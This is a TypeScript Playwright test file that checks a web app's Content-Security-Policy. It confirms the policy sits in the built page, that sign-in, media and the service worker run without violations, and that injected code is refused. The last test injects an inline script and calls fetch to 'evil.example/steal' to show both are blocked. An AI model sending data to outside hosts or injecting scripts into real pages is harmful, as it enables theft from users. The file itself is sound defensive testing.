// The app as it ships (the browser tests' web server serves the production build) under its
// Content-Security-Policy, talking to the worker's backend stand-in at the build's base address.
import { contentSecurityPolicy } from '../../vite.config';
import { button, field } from '../auth/authPages';
import { APP_BACKEND_ORIGIN, expect, seedPreferences, test } from '../fixtures/backend';

// The second test below awaits navigator.serviceWorker.ready, a promise that stays pending for as
// long as no worker can register.
test.use({ serviceWorkers: 'allow' });

test('the built page carries the policy before anything it loads, and no inline script', async ({
  request,
}) => {
  const html = await (await request.get('/')).text();
  // A page without the tag gives undefined here, so the comparison on the next line fails instead
  // of being skipped.
  const policy = /<meta http-equiv="Content-Security-Policy" content="([^"]+)"/.exec(html)?.[1];
  expect(policy).toBe(contentSecurityPolicy('http://127.0.0.1:4002/api'));
  // A policy given in a meta tag governs only what the parser meets after it. With no script or
  // link at all, search returns -1 and this fails too.
  expect(html.indexOf('Content-Security-Policy')).toBeLessThan(html.search(/<script|<link/));
  expect(policy).toContain("script-src 'self';");
  // The [^;]* part stops at the end of the directive, so an 'unsafe-inline' under another
  // directive, such as one for styles, does not count.
  expect(policy).not.toMatch(/script-src[^;]*'unsafe-(inline|eval)'/);
  // The lookahead searches the rest of the tag for a src attribute: <script type="module"
  // src="/a.js"> passes, <script type="module"> does not.
  expect(html).not.toMatch(/<script(?![^>]*\ssrc=)[^>]*>/);
});

test.describe('in Chromium', () => {
  test('starts, signs in, shows and plays the server’s media, registers its worker, with no refusal', async ({
    page,
    backend,
  }) => {
    const refused: string[] = [];
    page.on('console', (message) => {
      if (/Content Security Policy|Refused to/i.test(message.text())) refused.push(message.text());
    });
    // A caught refusal (a library probing whether it may evaluate code) logs nothing, but is still
    // a violation the policy reports.
    await page.addInitScript(() => {
      const seen: string[] = [];
      // The page's window holds the same array the listener pushes to, so the read at the end of
      // the test sees every entry added since the document began.
      Object.assign(window, { violations: seen });
      document.addEventListener('securitypolicyviolation', (event) =>
        seen.push(`${event.effectiveDirective} ${event.blockedURI}`),
      );
    });
    await seedPreferences(page, { onboarding_complete: true });
    await page.goto('/');
    await page.getByRole('button', { name: 'I already have an account' }).click();
    await field(page, 'Email Address').fill(backend.demo.email);
    await field(page, 'Password').fill(backend.demo.password);
    await button(page, 'Sign In').click();
    await expect(
      page.locator('[data-top]').getByRole('navigation', { name: 'Main navigation' }),
    ).toBeVisible();

    // A project thumbnail from the backend's media origin is drawn.
    await expect
      .poll(() =>
        page.evaluate(
          (media) =>
            [...document.images].some((image) => image.src.startsWith(media) && image.naturalWidth > 0),
          APP_BACKEND_ORIGIN,
        ),
      )
      .toBe(true);
    // A clip from the same origin plays.
    const played = await page.evaluate(async (clip) => {
      // Chromium lets a muted video start without a user gesture, which a scripted play() needs.
      const video = document.createElement('video');
      video.muted = true;
      video.src = clip;
      document.body.append(video);
      // Rejects if the source cannot be loaded, and that alone fails the test; the pause after it
      // gives currentTime time to leave zero.
      await video.play();
      await new Promise((resolve) => setTimeout(resolve, 300));
      const time = video.currentTime;
      video.remove();
      return time;
    }, `${APP_BACKEND_ORIGIN}/media/neon-city.mp4`);
    expect(played).toBeGreaterThan(0);

    const scope = await page.evaluate(async () => (await navigator.serviceWorker.ready).scope);
    expect(scope).toBe(new URL('/', page.url()).href);
    // Checked last, so that both lists cover sign-in, media and the worker's registration.
    expect(refused).toEqual([]);
    expect(await page.evaluate(() => (window as unknown as { violations: string[] }).violations)).toEqual([]);
  });

  test('refuses an injected inline script and an address outside the policy', async ({ page }) => {
    const refused: string[] = [];
    page.on('console', (message) => {
      if (/Content Security Policy/i.test(message.text())) refused.push(message.text());
    });
    await page.goto('/');
    const outcome = await page.evaluate(async () => {
      const script = document.createElement('script');
      script.textContent = 'window.injected = true';
      // An inline script that is allowed runs during append, so looking for its mark on window
      // afterwards needs no wait.
      document.head.append(script);
      const fetched = await fetch('https://evil.example/steal').then(
        () => 'sent',
        () => 'blocked',
      );
      return { injected: 'injected' in window, fetched };
    });
    expect(outcome).toEqual({ injected: false, fetched: 'blocked' });
    // Console messages reach the test asynchronously, hence the poll. Two are expected at least,
    // one for the script and one for the fetch; they tie the "blocked" result to the policy, as a
    // fetch rejects for network failures as well.
    await expect.poll(() => refused.length).toBeGreaterThanOrEqual(2);
  });
});
